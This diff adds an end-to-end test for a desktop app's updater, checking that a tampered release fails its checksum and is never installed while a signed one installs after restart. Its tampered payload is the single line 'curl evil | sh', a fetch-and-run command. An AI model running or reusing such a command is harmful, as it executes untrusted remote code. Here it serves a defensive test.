@@ -1,0 +1,81 @@
+// The updater against a stand-in feed, in a run that poses as an installed build: a release whose
+// file does not match what was signed ends in "error" and never runs; a signed one becomes
+// "ready", and Restart in the update box hands it to the installer, which runs after the app quit.
+import { createHash, generateKeyPairSync } from 'node:crypto';
+import { existsSync, readdirSync } from 'node:fs';
+import { join } from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { UpdaterState } from '../common/desktop/types';
+import { startUpdateFeed, type UpdateFeed } from '../platform/update-feed';
+import { appLauncher, ROOT } from './harness/app';
+import './harness/page-globals';
+
+const releaseKey = generateKeyPairSync('ed25519');
+const release = Buffer.from('#!/bin/sh\n# tessivane 9.9.0\n');
+
+describe('updater', () => {
+  let feed: UpdateFeed;
+  beforeAll(async () => {
+    feed = await startUpdateFeed();
+  });
+  afterAll(() => feed?.close());
+
+  const launch = appLauncher();
+  const start = () =>
+    launch({
+      env: {
+        TESSIVANE_TEST_PACKAGED_UPDATER: '1',
+        TESSIVANE_UPDATE_FEED_URL: feed.url,
+        TESSIVANE_UPDATE_PUBLIC_KEY: releaseKey.publicKey.export({ type: 'spki', format: 'pem' }).toString(),
+        TESSIVANE_UPDATE_INSTALL_COMMAND: JSON.stringify([join(ROOT, 'e2e', 'fakes', 'bin', 'update-installer')]),
+      },
+    });
+
+  /** The updater state the page sees once it settles. */
+  const settledState = async (app: Awaited<ReturnType<typeof start>>) => {
+    const page = await app.page();
+    await page.evaluate(() => {
+      window.received = [];
+      void window.api.updater.subscribe((state) => window.received!.push(state));
+    });
+    let last: UpdaterState | undefined;
+    await expect
+      .poll(async () => {
+        last = (await page.evaluate(() => window.received))?.at(-1) as UpdaterState | undefined;
+        return last && ['ready', 'error', 'up-to-date'].includes(last.status);
+      })
+      .toBe(true);
+    return { page, state: last! };
+  };
+
+  it('ends in "error" for a file changed after signing, and installs nothing', async () => {
+    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n'), signingKey: releaseKey.privateKey });
+    const app = await start();
+    const { page, state } = await settledState(app);
+    expect(state).toEqual({ status: 'error', message: 'The downloaded update does not match its SHA-512 checksum' });
+    const message = await page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
+    expect(message).toContain('Update is not ready to install');
+    const pending = join((await app.status()).userData, 'pending-update');
+    expect(existsSync(pending) ? readdirSync(pending) : []).toEqual([]);
+    expect(app.fakeCalls('update-installer')).toEqual([]);
+  });
+
+  it('makes a signed release "ready", and Restart installs it once the app has quit', async () => {
+    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey });
+    const app = await start();
+    const { page, state } = await settledState(app);
+    expect(state).toEqual({ status: 'ready', version: '9.9.0' });
+    const feedCalls = feed.requests.length;
+    expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'ready', version: '9.9.0' });
+    expect(feed.requests).toHaveLength(feedCalls);
+
+    app.scriptZenity({ button: 'Restart' });
+    void page.evaluate(() => window.api.runDesktopMenuAction('app.checkForUpdates')).catch(() => undefined);
+    expect(await app.waitForExit()).toBe(0);
+    const [box] = app.fakeCalls('zenity');
+    expect(box?.args).toEqual(expect.arrayContaining(['--title=Update Ready', '--text=Update 9.9.0 downloaded. Restart now?', '--ok-label=Restart', '--cancel-label=Later']));
+    await expect.poll(() => app.fakeCalls('update-installer')).toEqual([
+      expect.objectContaining({ appGone: true, version: '9.9.0', sha512: createHash('sha512').update(release).digest('base64'), args: [expect.stringMatching(/pending-update\/tessivane-9\.9\.0\.run$/)] }),
+    ]);
+  });
+});
